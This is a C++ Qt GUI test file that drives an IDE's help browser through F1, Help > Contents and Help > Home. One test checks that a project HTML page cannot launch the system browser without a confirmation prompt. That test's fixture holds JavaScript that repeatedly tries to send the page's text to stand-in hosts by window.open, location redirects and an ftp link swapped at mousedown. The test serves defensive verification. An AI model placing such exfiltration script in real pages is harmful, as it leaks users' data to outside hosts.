// The installation's help, reached the way a user reaches it: F1 on a word
// in the sample's main.c shows the help page about it, Help > Contents
// lists the help topics (one opened from the keyboard), and Help > Home
// shows the dashboard. The pages' text is read back as a user copies it:
// clicked into, all selected and copied, from the X clipboard. A project's
// own HTML page, opened from the Project Explorer, reaches no program by
// itself; the user's click on its links does, after a question naming the
// whole address, an ftp one its script put in too, and Refresh Page does
// not hand that on again.

#include "tests/journeys/journey.h"
#include "tests/journeys/propertiesscreen.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

namespace {

using journey::copiedText;
using journey::waitFor;

// The colours of the project page's two links, which fill the page below
// its first line side by side: a web link, and one its script swaps for an
// ftp address when the pointer goes down on it.
const QRgb linkGreen = qRgb(0, 200, 0);
const QRgb swappedBlue = qRgb(0, 0, 200);

// The middle line of the band the selection colours at `x` in the Project
// Explorer (below its tool bar, above its lower edge); 0 when there is none.
int selectedRow(const QImage &screen, int x)
{
    const QRgb white = qRgb(255, 255, 255);
    int top = -1;
    for (int y = 220; y < journey::projectExplorerY; ++y) {
        const QRgb pixel = screen.pixel(x, y);
        const bool band = pixel != white && !journey::isBackground(pixel);
        if (band && top < 0)
            top = y;
        if (!band && top >= 0) {
            if (y - top >= 12)
                return (top + y) / 2;
            top = -1;
        }
    }
    return 0;
}

// The middle of the largest run of a link's colour across the screen's
// middle rows; null when the page is not shown.
QPoint linkPoint(const QImage &screen, QRgb colour)
{
    for (int y = screen.height() / 3; y < screen.height() * 2 / 3; y += 16) {
        int first = -1, last = -1;
        for (int x = 0; x < screen.width(); ++x) {
            if (screen.pixel(x, y) == colour) {
                if (first < 0)
                    first = x;
                last = x;
            }
        }
        if (first >= 0 && last - first > 150)
            return QPoint((first + last) / 2, y);
    }
    return QPoint();
}

} // namespace

class HelpPages : public journey::Journeys
{
    Q_OBJECT

private Q_SLOTS:
    void init()
    {
        if (!journey::requireXTools())
            return;
        const QString failure = prepare();
        QVERIFY2(failure.isEmpty(), qPrintable(failure));
    }

    void cleanup() { release(); }

    void cleanupTestCase() { QVERIFY(endHandedOver()); }

    // F1 with the caret on "int" of "int main(void)" (two lines down from
    // the top of main.c): the help page about editing C sources.
    void f1OnAWordShowsItsHelpPage()
    {
        QVERIFY(start());
        x().key({QStringLiteral("ctrl+Home"), QStringLiteral("Down"), QStringLiteral("Down")});
        x().key(QStringLiteral("F1"));
        QVERIFY(x().waitForStillScreen(20000, journey::screenshotPath(QStringLiteral("help-f1"))));
        const QString text = pageText(QStringLiteral("Help on a word"));
        QVERIFY2(text.contains(QLatin1String("Editing C sources")), qPrintable(text));
        handOver();
    }

    // Help > Help (Alt+H, Return on its first entry) with the caret at the
    // start of main.c, on "#include": what F1 does there, the Contents
    // window shown (the user's settings record it after File > Exit).
    void helpFromTheMenuDoesWhatF1Does()
    {
        QVERIFY(start());
        x().key(QStringLiteral("ctrl+Home"));
        QCOMPARE(journey::dockStates(*m_sample, QStringLiteral("Contents")), QStringList());
        const QImage before = x().screenshot();
        QVERIFY(m_studio->menu(QStringLiteral("h"), {QStringLiteral("Return")}));
        QVERIFY(m_studio->waitForNoPopup());
        QVERIFY2(waitFor([&] { return x().screenshot() != before; }, 10000), "Help > Help showed nothing");
        QVERIFY(x().waitForStillScreen(20000, journey::screenshotPath(QStringLiteral("help-menu"))));
        QVERIFY(m_studio->stop());
        const QStringList states = journey::dockStates(*m_sample, QStringLiteral("Contents"));
        QVERIFY2(states.contains(QLatin1String("Show")) || states.contains(QLatin1String("Active")),
                 qPrintable(states.join(QLatin1Char(','))));
    }

    // Help > Contents (Alt+H, C): the help topics, the second one opened.
    void contentsListTheTopics()
    {
        QVERIFY(start());
        QVERIFY(m_studio->menu(QStringLiteral("h"), {QStringLiteral("c")}));
        QVERIFY(x().waitForStillScreen(20000, journey::screenshotPath(QStringLiteral("help-contents"))));
        // The tree in the Contents window (the upper right one of the
        // default layout): "IDE Help" on its first row, its topics below;
        // a click on the fourth row, "The windows", opens it. The row's
        // height is the font's; the column's width follows the window's
        // first size, so the click is placed from the column's left edge.
        const int row = 312;
        const int left = journey::rightColumnLeft(x().screenshot(), row);
        QVERIFY2(left > 0, "no column of docks at the right");
        x().click(QPoint(left + 90, row));
        const QString text = pageText(QStringLiteral("While you debug"));
        QVERIFY2(text.contains(QLatin1String("The windows")) && text.contains(QLatin1String("Call Stack")),
                 qPrintable(text));
        x().screenshot(journey::screenshotPath(QStringLiteral("help-contents-topic")));
        handOver();
    }

    // Help > Home (Alt+H, then E): the dashboard.
    void homeShowsTheDashboard()
    {
        QVERIFY(resume());
        QVERIFY(m_studio->menu(QStringLiteral("h"), {QStringLiteral("e")}));
        QVERIFY(x().waitForStillScreen(20000, journey::screenshotPath(QStringLiteral("help-home"))));
        // Its recent solutions come from the IDE's studio object.
        const QString text = pageText(QStringLiteral("Blinky"));
        QVERIFY2(text.contains(QLatin1String("Dashboard")) && text.contains(QLatin1String("Recent solutions")),
                 qPrintable(text));
    }

    // A page of the project (page.htm beside the solution) whose script
    // tries, every second, to send the page's text to the web: to an https
    // and an http address, through a click of its own on its link and in a
    // window of its own. Added with Project > Add Existing Item (Alt+P, X;
    // its name typed into the file dialog) and opened with a double click
    // on its row (selected in the Project Explorer once added), it shows in
    // the help browser, and the xdg-open first on the user's PATH (also the
    // user's $BROWSER) is never run in ten seconds; the user's click on
    // the link (the green block) asks first with the link's whole address,
    // and once agreed to runs it with that address. The same for the link
    // beside it (the blue block), which the page swaps at mousedown for an
    // ftp address carrying its text; the help browser's Refresh Page does
    // not run it again.
    void projectPageLeavesOnlyOnAClick()
    {
        QVERIFY(m_ready);
        QTemporaryDir bin;
        const QString log = bin.filePath(QStringLiteral("opened.txt"));
        const QString opener = bin.filePath(QStringLiteral("xdg-open"));
        QFile script(opener);
        QVERIFY(script.open(QIODevice::WriteOnly));
        script.write("#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" + log.toUtf8() + "'\n");
        script.close();
        QVERIFY(script.setPermissions(script.permissions() | QFileDevice::ExeOwner | QFileDevice::ExeUser));
        QFile page(m_sample->blinky(QStringLiteral("page.htm")));
        QVERIFY(page.open(QIODevice::WriteOnly));
        page.write("<html><head><title>Project page</title></head><body style='margin: 0'><p>Board notes</p>"
                   "<a id='web' href='https://example.org/clicked' style='display: inline-block; width: 48%;"
                   " height: 3000px; background: rgb(0, 200, 0)'></a>"
                   "<a id='swapped' href='http://example.org/help' style='display: inline-block; width: 48%;"
                   " margin-left: 2%; height: 3000px; background: rgb(0, 0, 200)'></a><script>"
                   "document.getElementById('swapped').addEventListener('mousedown', function() {"
                   " this.href = 'ftp://files.example.org/N.htm?text=' + encodeURIComponent(document.body.innerText.trim());"
                   "});"
                   "function leave() {"
                   " var text = encodeURIComponent(document.body.innerText);"
                   " try { window.open('https://example.invalid/window?' + text); } catch (e) {}"
                   " try { document.getElementById('web').click(); } catch (e) {}"
                   " location.href = (Date.now() % 2 ? 'https' : 'http') + '://example.invalid/x?' + text;"
                   "}"
                   "setInterval(leave, 1000);"
                   "</script></body></html>");
        page.close();
        QProcessEnvironment user;
        user.insert(QStringLiteral("PATH"), bin.path() + QLatin1Char(':') + qEnvironmentVariable("PATH"));
        user.insert(QStringLiteral("BROWSER"), opener);
        QVERIFY(journey::startStudio(m_studio, m_display, m_sample->launch(user)));
        // The row chosen before the file is added (main.c, the open
        // document's): the added file's row is another one.
        const QImage start = x().stillScreen(10000);
        QVERIFY2(!start.isNull(), "the screen did not settle once the IDE had started");
        const int column = journey::rightColumnLeft(start, journey::projectExplorerY);
        QVERIFY2(column > 0, "no column of docks at the right");
        const int rowsX = column + (journey::screenWidth - column) * 9 / 10;
        const int before = selectedRow(start, rowsX);
        QVERIFY2(before > 0, "the open document's row is not chosen in the Project Explorer");

        QVERIFY(m_studio->menu(QStringLiteral("p"), {QStringLiteral("x")}));
        const QString dialog =
            x().waitForWindow(m_studio->pid(), QRegularExpression(QStringLiteral("^Add Existing Items$")), 10000);
        QVERIFY2(!dialog.isEmpty(), "Add Existing Item showed no file dialog");
        QVERIFY(x().focus(dialog));
        x().type(QStringLiteral("page.htm"));
        x().key(QStringLiteral("Return"));
        QVERIFY(m_studio->waitForNoPopup(10000));
        QVERIFY(m_studio->focusMain());
        // The file is added once the dialog has gone, and on a busy machine
        // the Project Explorer may show it a while later: until then the
        // earlier row is still the chosen one.
        int row = 0;
        waitFor([&] { return (row = selectedRow(x().stillScreen(10000), rowsX)) > 0 && row != before; }, 20000);
        x().screenshot(journey::screenshotPath(QStringLiteral("projectpage-added")));
        QVERIFY2(row > 0 && row != before,
                 qPrintable(QStringLiteral("the added file's row was not chosen in the Project Explorer (the chosen "
                                           "row at y %1, at y %2 before the file was added)")
                                .arg(row)
                                .arg(before)));
        // Chosen, the Properties window shows its File Open Action: set to
        // the HTML Viewer in the dialog a double click on it opens (its list
        // of choices clicked open, H and Return, then Return for OK).
        const QPoint rowPoint(column + (journey::screenWidth - column) / 3, row);
        x().click(rowPoint);
        const journey::PropertiesWindow properties = journey::searchProperties(x(), QStringLiteral("File Open Action"));
        QVERIFY2(!properties.list.isEmpty(), "no Properties window at the lower right");
        const int setting = journey::chosenRowMiddle(x().stillScreen(10000), properties.list);
        QVERIFY2(setting > 0, "no chosen row in the Properties window");
        x().doubleClick(QPoint(properties.list.right() - 12, setting));
        QVERIFY2(m_studio->waitForPopup(10000), "no dialog for the File Open Action");
        QStringList windows = x().windows(m_studio->pid());
        windows.removeAll(m_studio->mainWindow());
        const QString actionDialog = windows.value(0);
        QVERIFY(!actionDialog.isEmpty() && x().focus(actionDialog));
        const QPoint choices = journey::choicesPoint(x().stillScreen(10000), x().geometry(actionDialog));
        QVERIFY2(!choices.isNull(), "no list of choices in the dialog");
        x().click(choices);
        QVERIFY(x().waitForStillScreen(10000));
        x().key({QStringLiteral("h"), QStringLiteral("Return")});
        QVERIFY(x().waitForStillScreen(10000, journey::screenshotPath(QStringLiteral("projectpage-open-action"))));
        x().key(QStringLiteral("Return"));
        QVERIFY(m_studio->waitForNoPopup(10000));
        QVERIFY(m_studio->focusMain());
        // The file's row, still chosen, once the Project Explorer has shown
        // the changed property.
        const int chosen = selectedRow(x().stillScreen(10000), rowsX);
        QVERIFY2(chosen == row, qPrintable(QStringLiteral("the file's row (at y %1) is no longer chosen in the "
                                                          "Project Explorer (the chosen row at y %2)")
                                               .arg(row)
                                               .arg(chosen)));
        x().doubleClick(QPoint(rowPoint.x(), chosen));

        QPoint link;
        const bool shown = waitFor([&] { return !(link = linkPoint(x().screenshot(), linkGreen)).isNull(); }, 30000);
        const QImage last = x().screenshot(journey::screenshotPath(QStringLiteral("projectpage")));
        QStringList windowNames;
        for (const QString &window : x().windows(m_studio->pid()))
            windowNames << x().windowName(window);
        // Where the page's colour is, if anywhere (a page opened beside the
        // rows looked at, or not in front), and what the browser was given.
        QRect green;
        for (int y = 0; y < last.height(); y += 4)
            for (int x = 0; x < last.width(); x += 4)
                if (last.pixel(x, y) == linkGreen)
                    green |= QRect(x, y, 1, 1);
        QVERIFY2(shown, qPrintable(QStringLiteral("the project's page was not shown (row double-clicked at y %1); "
                                                  "the windows: %2; the page's colour at: %3,%4 %5x%6; the browser "
                                                  "was given: %7")
                                       .arg(chosen)
                                       .arg(windowNames.join(QStringLiteral(" | ")))
                                       .arg(green.x()).arg(green.y()).arg(green.width()).arg(green.height())
                                       .arg(QString::fromUtf8(journey::readFile(log)).trimmed())));
        // Ten seconds of the page's tries: no program runs.
        QVERIFY2(!waitFor([&] { return QFile::exists(log); }, 10000, 250), journey::readFile(log).constData());
        // The click asks first, naming the whole address (Ctrl+C in the box
        // copies it); Escape opens nothing, Y (the Yes button's letter)
        // hands the address to the browser.
        x().click(link);
        QVERIFY2(m_studio->waitForPopup(20000), "the click on the link asked nothing");
        x().key(QStringLiteral("ctrl+c"));
        const QString asked = x().clipboard();
        QVERIFY2(asked.startsWith(QStringLiteral("Open in the web browser?"))
                     && asked.endsWith(QStringLiteral("\n\nhttps://example.org/clicked")),
                 qPrintable(asked));
        x().key(QStringLiteral("Escape"));
        QVERIFY(m_studio->waitForNoPopup(10000));
        QVERIFY2(!waitFor([&] { return QFile::exists(log); }, 3000, 250), journey::readFile(log).constData());
        x().click(link);
        QVERIFY2(m_studio->waitForPopup(20000), "the second click on the link asked nothing");
        x().key(QStringLiteral("y"));
        QVERIFY2(waitFor([&] { return journey::readFile(log).contains("https://example.org/clicked"); }, 20000),
                 journey::readFile(log).constData());
        QCOMPARE(journey::readFile(log), QByteArray("https://example.org/clicked\n"));

        // The link shown as http and swapped for an ftp address with the
        // page's text at the click asks too, naming that address; agreed,
        // it runs the opener once, and the help browser's Refresh Page (View
        // > Web Browser) runs nothing: the web link agreed to once more
        // after it is the next the opener gets.
        QVERIFY(m_studio->waitForNoPopup(10000));
        const QPoint swapped = linkPoint(x().screenshot(), swappedBlue);
        QVERIFY2(!swapped.isNull(), "the swapped link is not shown");
        const QByteArray ftp = "ftp://files.example.org/N.htm?text=Board%20notes";
        x().click(swapped);
        QVERIFY2(m_studio->waitForPopup(20000), "the click on the swapped link asked nothing");
        x().key(QStringLiteral("ctrl+c"));
        const QString askedOut = x().clipboard();
        QVERIFY2(askedOut.startsWith(QStringLiteral("Open in another program?"))
                     && askedOut.endsWith(QStringLiteral("\n\n") + QString::fromLatin1(ftp)),
                 qPrintable(askedOut));
        x().key(QStringLiteral("y"));
        QVERIFY2(waitFor([&] { return journey::readFile(log).contains(ftp); }, 20000), journey::readFile(log).constData());
        QVERIFY(m_studio->waitForNoPopup(10000));
        QVERIFY(m_studio->menu(QStringLiteral("v"), {QStringLiteral("w"), QStringLiteral("r")}));
        QVERIFY(m_studio->waitForNoPopup(10000));
        QVERIFY2(waitFor([&] { return !(link = linkPoint(x().screenshot(), linkGreen)).isNull(); }, 20000),
                 "the project page is not shown after Refresh Page");
        x().screenshot(journey::screenshotPath(QStringLiteral("projectpage-refreshed")));
        x().click(link);
        QVERIFY2(m_studio->waitForPopup(20000), "the click on the link after Refresh Page asked nothing");
        x().key(QStringLiteral("y"));
        QVERIFY2(waitFor([&] { return journey::readFile(log).count("https://example.org/clicked") == 2; }, 20000),
                 journey::readFile(log).constData());
        QCOMPARE(journey::readFile(log),
                 QByteArray("https://example.org/clicked\n") + ftp + QByteArray("\nhttps://example.org/clicked\n"));
    }

private:
    // The text of the help page in the editors' pane once it holds `part`
    // (copied again until then): the last text copied.
    QString pageText(const QString &part) const
    {
        const QPoint inPage(journey::screenWidth / 3, journey::screenHeight * 3 / 5);
        QString text;
        waitFor([&] { return (text = copiedText(x(), inPage)).contains(part); }, 20000, 300);
        return text;
    }
};

QTEST_GUILESS_MAIN(HelpPages)
#include "tst_helppages.moc"
